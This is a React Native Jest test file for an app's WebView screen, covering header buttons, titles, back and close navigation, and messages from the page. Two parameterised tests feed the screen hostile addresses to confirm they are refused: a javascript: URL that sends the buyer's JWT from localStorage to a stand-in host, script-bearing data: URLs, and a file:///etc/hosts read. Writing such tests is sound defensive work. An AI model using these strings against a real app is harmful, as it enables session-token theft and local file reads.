/* eslint-disable @typescript-eslint/no-require-imports -- jest.mock factories must require lazily */
import { CommonActions, NavigationContainer, StackActions } from '@react-navigation/native';
import { createNativeStackNavigator } from '@react-navigation/native-stack';
import { act, fireEvent, render, screen, within } from '@testing-library/react-native';
import { Platform, Text } from 'react-native';
import type { ReactTestInstance } from 'react-test-renderer';

import type { Api } from '../../api';
import { createRemoteUrl } from '../../api/remoteUrl';
import { installAppConfig } from '../../AppConfig';
import { AppProvider, type AppServices } from '../../AppContext';
import { browsers, CONFIG, flush, OWN } from '../../components/bridge/testKit';
import { createFakeDeviceServices } from '../../platform/fakes';
import { createFakeTokenStorage } from '../../platform/secureToken/fake';
import { navigationRef } from '../../navigation/navigation';
import type { WebViewParams } from '../../navigation/routes';
import { createStores } from '../../stores/registry';
import { WebViewScreen } from './WebViewScreen';

// The factory and the `browsers` import reach the same test kit module, so a browser drawn by the
// screen can be found through `browsers.last()`.
jest.mock('../../platform/webBrowser', () => ({
  EmbeddedBrowser: require('../../components/bridge/testKit').FakeEmbeddedBrowser,
}));
jest.mock('../../platform/toast', () => jest.requireActual('../../platform/toast/fake'));

// Done once as the module loads, so the configuration is in place before a test draws the screen.
installAppConfig(CONFIG);

type PagesParams = { Start: undefined; WebView: WebViewParams };
const Pages = createNativeStackNavigator<PagesParams>();
/**
 * `AppStack` is a sibling of `Pages`, not a screen inside it, so signing in from a page has to
 * leave the whole page stack.
 */
const Root = createNativeStackNavigator<{ Pages: undefined; AppStack: undefined }>();

const PAGE = `${OWN}/m/orders/1`;
const StartScreen = () => <Text>起始页</Text>;
const SignedIn = () => <Text>已进入 AppStack</Text>;

function PagesStack() {
  return (
    <Pages.Navigator initialRouteName="Start">
      <Pages.Screen name="Start" component={StartScreen} />
      <Pages.Screen name="WebView" component={WebViewScreen} />
    </Pages.Navigator>
  );
}

/**
 * Holds just the calls these tests reach, hence the cast through `unknown`. The intersection type
 * keeps `indicators` visible as a mock, so tests can count its calls or make it fail later.
 */
function createApi(indicators: () => Promise<unknown>) {
  return {
    Auth: { setToken: () => {} },
    User: { indicators: jest.fn(indicators) },
  } as unknown as Api & { User: { indicators: jest.Mock } };
}

/**
 * Starts at `Start` and then navigates, so there is a screen below the page for the back arrow and
 * the cross to return to. The given parameters are spread after `url: PAGE` and can replace it.
 */
async function openPage(params: Partial<WebViewParams> = {}) {
  const device = { ...createFakeDeviceServices(), tokenStorage: createFakeTokenStorage('tok-1') };
  // The cart value of 4 is what the counter test later expects in `cartIndicator`.
  const api = createApi(async () => ({ code: 'SUCCESS', data: { cart: 4 } }));
  const stores = createStores(api, device);
  const services: AppServices = { stores, device, remoteUrl: createRemoteUrl(OWN), learnPushId: () => {} };
  render(
    <AppProvider services={services}>
      <NavigationContainer ref={navigationRef}>
        <Root.Navigator screenOptions={{ headerShown: false }}>
          <Root.Screen name="Pages" component={PagesStack} />
          <Root.Screen name="AppStack" component={SignedIn} />
        </Root.Navigator>
      </NavigationContainer>
    </AppProvider>,
  );
  // The navigators must have mounted before the dispatch below, since the ref has nothing to
  // handle an action until then.
  await act(flush);
  await act(async () => {
    // `Pages` is already mounted, so the nested target is opened on top of `Start` instead of
    // replacing it.
    navigationRef.dispatch(
      CommonActions.navigate('Pages', { screen: 'WebView', params: { url: PAGE, ...params } }),
    );
    await flush();
  });
  return { device, stores, api };
}

/**
 * Read afresh at each call: the screen publishes into its parameters after mounting, so an object
 * taken earlier would lack the operations.
 */
const params = () => navigationRef.getCurrentRoute()?.params as Record<string, unknown> & WebViewParams;

/**
 * Host nodes have their native name as a string type, while components have a function or object
 * there, so this finds the native node and not the wrappers around it.
 */
const isHost = (name: string) => (node: ReactTestInstance) => (node.type as unknown) === name;

/** The header of the page screen on top (the native stack draws it from its options). */
function headerConfig(): ReactTestInstance {
  // Route keys start with the route's name, as in "WebView-" plus an id, so the prefix leaves out
  // `Start` and the root stack's screens.
  const pages = screen.UNSAFE_root.findAll(isHost('RNSScreen')).filter((node) =>
    String(node.props.screenId).startsWith('WebView-'),
  );
  // With two pages open the later one is on top, hence the last match. With no page screen this
  // throws instead of returning nothing.
  return pages.at(-1)!.findAll(isHost('RNSScreenStackHeaderConfig'))[0];
}

const headerTitle = () => headerConfig().props.title;

/** The labels of the header's buttons on one side, in order. */
function headerButtons(side: 'left' | 'right'): string[] {
  // Custom header content sits in a subview whose `type` names its side. A side without content
  // has no subview and yields an empty list.
  const slot = headerConfig()
    .findAll(isHost('RNSScreenStackHeaderSubview'))
    .find((node) => node.props.type === side);
  return slot
    ? within(slot)
        .queryAllByRole('button')
        .map((button) => button.props.accessibilityLabel)
    : [];
}

/**
 * Sends a message as the page would, as a JSON string with an action and its data. Undefined data
 * disappears in the encoding: `post('pop')` sends {"action":"pop"}. It goes to the newest browser,
 * and the sender address is `PAGE` even when a second page is on top.
 */
function post(action: string, data?: unknown) {
  act(() =>
    browsers.last().props.onMessage?.({ nativeEvent: { data: JSON.stringify({ action, data }), url: PAGE } }),
  );
}

function visit(url: string, canGoBack: boolean) {
  // The props are taken once, so the four events reach the handlers of a single render even if the
  // first of them causes a redraw.
  const { props } = browsers.last();
  act(() => {
    // Start, load, end, then the navigation state: the events of one finished load in sequence,
    // with `canGoBack` arriving last.
    props.onLoadStart?.({ nativeEvent: { url } });
    props.onLoad?.({ nativeEvent: { url } });
    props.onLoadEnd?.({ nativeEvent: { url } });
    props.onNavigationStateChange?.({ url, canGoBack, loading: false });
  });
}

/** The page navigates inside itself: two loads counted, and the browser can go back. */
function navigateInsidePage() {
  visit(PAGE, false);
  visit(`${OWN}/m/orders/2`, true);
}

/**
 * Kept before the spy is installed; calling `console.warn` from inside the mock would call the
 * mock again without end.
 */
const originalWarn = console.warn;
beforeEach(() => {
  // The registry outlives a test, so without the reset the counts of drawn browsers would include
  // those of earlier tests.
  browsers.reset();
  // Screens publish operations in their route parameters, by design.
  jest.spyOn(console, 'warn').mockImplementation((...args: unknown[]) => {
    // Drops this one warning by its opening words; other warnings still reach the console.
    if (String(args[0]).startsWith('Non-serializable values were found in the navigation state')) return;
    originalWarn(...args);
  });
});

describe.each(['ios', 'android'] as const)('on %s', (os) => {
  // Set before the page is opened, because the icon size and the badge call differ by platform.
  beforeEach(() => jest.replaceProperty(Platform, 'OS', os));

  it('opened without a title shows "...", the back arrow and only the more button', async () => {
    await openPage();
    expect(headerTitle()).toBe('...');
    expect(headerButtons('left')).toEqual(['返回']);
    expect(headerButtons('right')).toEqual(['更多']);
  });

  it('opened with values that are not its own, or with no parameters, draws the bare page screen', async () => {
    // `as never` gets the wrongly typed values past the compiler. None of them is used: the title
    // falls back to the placeholder, the text given for the right side draws no button, and an
    // object as address draws no browser.
    await openPage({ url: { href: PAGE }, title: 7, headerRight: '分享' } as never);
    expect(headerTitle()).toBe('...');
    expect(headerButtons('right')).toEqual(['更多']);
    expect(browsers.all()).toHaveLength(0);
    await act(async () => {
      // The action goes to the focused stack and adds a second page screen, this time with no
      // parameters at all.
      navigationRef.dispatch(StackActions.push('WebView'));
      await flush();
    });
    expect(headerTitle()).toBe('...');
    expect(browsers.all()).toHaveLength(0);
  });

  // The row with a leading space and capitals is still a script address to a URL parser, which
  // trims and lowercases it, so it must be refused like the plain form.
  it.each([
    'javascript:fetch("//other.test/"+top.localStorage.getItem("buyerjwt"))',
    ' JavaScript:alert(1)',
    'data:text/html,<script>alert(1)</script>',
    'file:///etc/hosts',
  ])('opened with %j, which no road lets through, draws no browser', async (url) => {
    await openPage({ url });
    expect(headerTitle()).toBe('...');
    expect(browsers.all()).toHaveLength(0);
  });

  // The last column lists what one attempt hands to the system: nothing for a script or local
  // data, the link itself for another app.
  it.each([
    ['a script', 'javascript:alert(top.localStorage.buyerjwt)', []],
    ['local data', 'data:text/html,<script>1</script>', []],
    ['another app', 'weixin://dl/business', ['weixin://dl/business']],
  ])('a page setting its address to %s loads nothing, stays on its page and opens no screen', async (_, url, system) => {
    const { device } = await openPage();
    // A snapshot of the whole navigation state. Comparing it afterwards catches a pushed screen as
    // well as a changed parameter on the current one.
    const before = navigationRef.getRootState();
    // Three ways for a page to open an address: changing its own, opening a new page, and pushing
    // a screen by name. The same rule has to hold for each.
    post('setUrl', url);
    post('goto', { url });
    post('push', { screen_name: 'WebView', args: { url } });
    await act(flush);
    expect(browsers.all().map((browser) => browser.props.source.uri)).toEqual([PAGE]);
    expect(navigationRef.getRootState()).toEqual(before);
    // One hand-over per attempt, so the app link appears three times and the other two rows give
    // an empty list.
    expect(device.systemLinks.opened).toEqual([...system, ...system, ...system]);
  });

  it('shows the title the page sets', async () => {
    await openPage({ title: '全部订单' });
    expect(headerTitle()).toBe('全部订单');
    post('setTitle', { title: '订单详情' });
    expect(headerTitle()).toBe('订单详情');
  });

  it('shows the page’s share button before the more button until the page hides it', async () => {
    await openPage();
    // The share button depends on this data; before it arrives the right side holds just the more
    // button.
    post('setShareData', { share: { name: '维生素', url: `${OWN}/m/products/7` } });
    expect(headerButtons('right')).toEqual(['分享', '更多']);

    fireEvent.press(screen.getByLabelText('分享'));
    expect(await screen.findByRole('heading', { name: '分享到' })).toBeOnTheScreen();

    post('hideShare');
    expect(headerButtons('right')).toEqual(['更多']);
  });

  it(`inside the page’s own history shows the close cross (size ${os === 'ios' ? 30 : 28}), which leaves the screen at once`, async () => {
    await openPage();
    navigateInsidePage();
    // The icon font is drawn once it has loaded.
    await act(flush);
    expect(headerButtons('left')).toEqual(['返回', '关闭']);
    // The icon is a single character of an icon font, so the pattern matches whichever one is
    // drawn. Hidden elements are included in case the glyph is kept out of the accessibility tree.
    const glyph = within(screen.getByLabelText('关闭')).getByText(/./, { includeHiddenElements: true });
    expect(glyph).toHaveStyle({ fontSize: os === 'ios' ? 30 : 28, color: '#000000' });

    fireEvent.press(screen.getByLabelText('关闭'));
    expect(navigationRef.getCurrentRoute()?.name).toBe('Start');
    // Zero steps back in the browser shows that the cross left the screen directly, although the
    // page still had history.
    expect(browsers.last().goBacks).toBe(0);
  });

  it('inside the page’s own history the back arrow steps back in the page; on the first page it leaves', async () => {
    await openPage();
    navigateInsidePage();
    fireEvent.press(screen.getByLabelText('返回'));
    // The first press is handled by the browser, so the screen stays open. Two loads were counted,
    // and one step back leads to the first page: the cross goes, and the next press leaves for
    // `Start`.
    expect(browsers.last().goBacks).toBe(1);
    expect(headerButtons('left')).toEqual(['返回']);

    fireEvent.press(screen.getByLabelText('返回'));
    expect(navigationRef.getCurrentRoute()?.name).toBe('Start');
  });

  it('after "removeCloseBtn" the cross is gone and the arrow closes the screen', async () => {
    await openPage();
    navigateInsidePage();
    // The browser still reports that it can go back, so the arrow's new behaviour comes from this
    // message and not from the history.
    post('removeCloseBtn');
    expect(headerButtons('left')).toEqual(['返回']);
    fireEvent.press(screen.getByLabelText('返回'));
    expect(navigationRef.getCurrentRoute()?.name).toBe('Start');
    expect(browsers.last().goBacks).toBe(0);
  });

  it('the more button opens the navigation menu, with "刷新"', async () => {
    await openPage();
    fireEvent.press(screen.getByLabelText('更多'));
    expect(await screen.findByRole('menuitem', { name: '刷新' })).toBeOnTheScreen();
  });

  it(os === 'ios' ? 'clears the app icon’s badge when it opens' : 'leaves the badge alone', async () => {
    const { device } = await openPage();
    // Filtered by name, so other push calls made while opening do not affect the result.
    const cleared = device.push.calls.filter((call) => call.name === 'setBadge');
    expect(cleared).toEqual(os === 'ios' ? [{ name: 'setBadge', count: 0 }] : []);
  });
});

describe('what the screen gives its page', () => {
  it('publishes its operations and canGoBack false once it is drawn', async () => {
    await openPage();
    const published = params();
    for (const name of [
      'reload',
      'pop',
      'goBack',
      'setShareItem',
      'showShareModal',
      'showImageViewer',
      'showNavDropdown',
      'showCopyOrderModal',
      'showCopyShipmentModal',
      'refreshIndicators',
    ]) {
      expect(published[name]).toEqual(expect.any(Function));
    }
    // `post` has not been used yet, so this is the value published on opening, before the browser
    // has reported any history.
    expect(published.canGoBack).toBe(false);
  });

  it('"refreshIndicators" re-reads the user store’s counters', async () => {
    const { stores, api } = await openPage();
    post('refreshIndicators');
    await act(flush);
    // Exactly one call also shows that opening the page does not read the counters by itself.
    expect(api.User.indicators).toHaveBeenCalledTimes(1);
    expect(stores.userStore.cartIndicator).toBe(4);
  });

  it('a failing counter refresh is only logged', async () => {
    const { api } = await openPage();
    // Replaced after opening, so the page comes up normally and the message is what meets the
    // failure.
    api.User.indicators.mockImplementation(() => Promise.reject(new Error('offline')));
    // A different action from the test above, and the call count shows that it reads the counters
    // as well.
    post('readNotification');
    await act(flush);
    expect(api.User.indicators).toHaveBeenCalledTimes(1);
  });

  // Here the share data is itself a JSON string inside the message, while the share button test
  // sends an object; both forms must be understood.
  it.each([
    ['share', { share: JSON.stringify({ name: '维生素', url: `${OWN}/m/products/7` }) }, '分享到'],
    ['copyOrder', { order: '订单 A1001', address: '上海市 王小明' }, '复制订单'],
    ['copyShipment', { order: 'A1001', shipment_info: '顺丰 SF100' }, '发送物流单号'],
  ])('"%s" opens the screen’s sheet', async (action, data, heading) => {
    await openPage();
    post(action, data);
    expect(await screen.findByRole('heading', { name: heading })).toBeOnTheScreen();
  });

  it('"doLogin" signs the buyer in from the page and enters the signed-in stack', async () => {
    const { stores } = await openPage();
    // The login answer is encoded twice, once here and once by `post`, so the screen receives a
    // string it must parse before it finds the user and token.
    post(
      'doLogin',
      JSON.stringify({ code: 'SUCCESS', error: '', data: { user: { uid: '10001' }, token: 'tok-9' } }),
    );
    await act(flush);
    expect(stores.userStore.isLoggedIn).toBe(true);
    // Being signed in is not enough; the root stack must also have moved on from `Pages`.
    expect(screen.getByText('已进入 AppStack')).toBeOnTheScreen();
  });
});

describe('a page opened by another page ("goto")', () => {
  async function openFromPage() {
    await openPage({ title: '订单' });
    // Taken before the second page opens, because `browsers.last()` refers to the new page from
    // then on.
    const opener = browsers.last();
    post('goto', { url: `${OWN}/m/orders/1/pay`, title: '支付' });
    await act(flush);
    return opener;
  }

  it('is a new page screen with the address and title', async () => {
    await openFromPage();
    expect(browsers.all()).toHaveLength(2);
    expect(browsers.last().props.source.uri).toBe(`${OWN}/m/orders/1/pay`);
    expect(headerTitle()).toBe('支付');
  });

  it('"refreshRef" reloads the page that opened it', async () => {
    const opener = await openFromPage();
    // Sent by the upper page, yet the reload is counted on the browser below it.
    post('refreshRef');
    expect(opener.reloads).toBe(1);
  });

  it.each(['popRef', 'closeCurrentAndRef'])(
    '"%s" closes the page that opened it, and this one with it',
    async (action) => {
      await openFromPage();
      post(action);
      await act(flush);
      // The stack was `Start`, opener, new page. Ending on `Start` means both pages are gone;
      // closing just the upper one would leave a `WebView` route.
      expect(navigationRef.getCurrentRoute()?.name).toBe('Start');
    },
  );

  it('"pop" closes only this page', async () => {
    await openFromPage();
    post('pop');
    await act(flush);
    // The route on top has the opener's address again, so exactly one page was removed.
    expect(params().url).toBe(PAGE);
  });
});
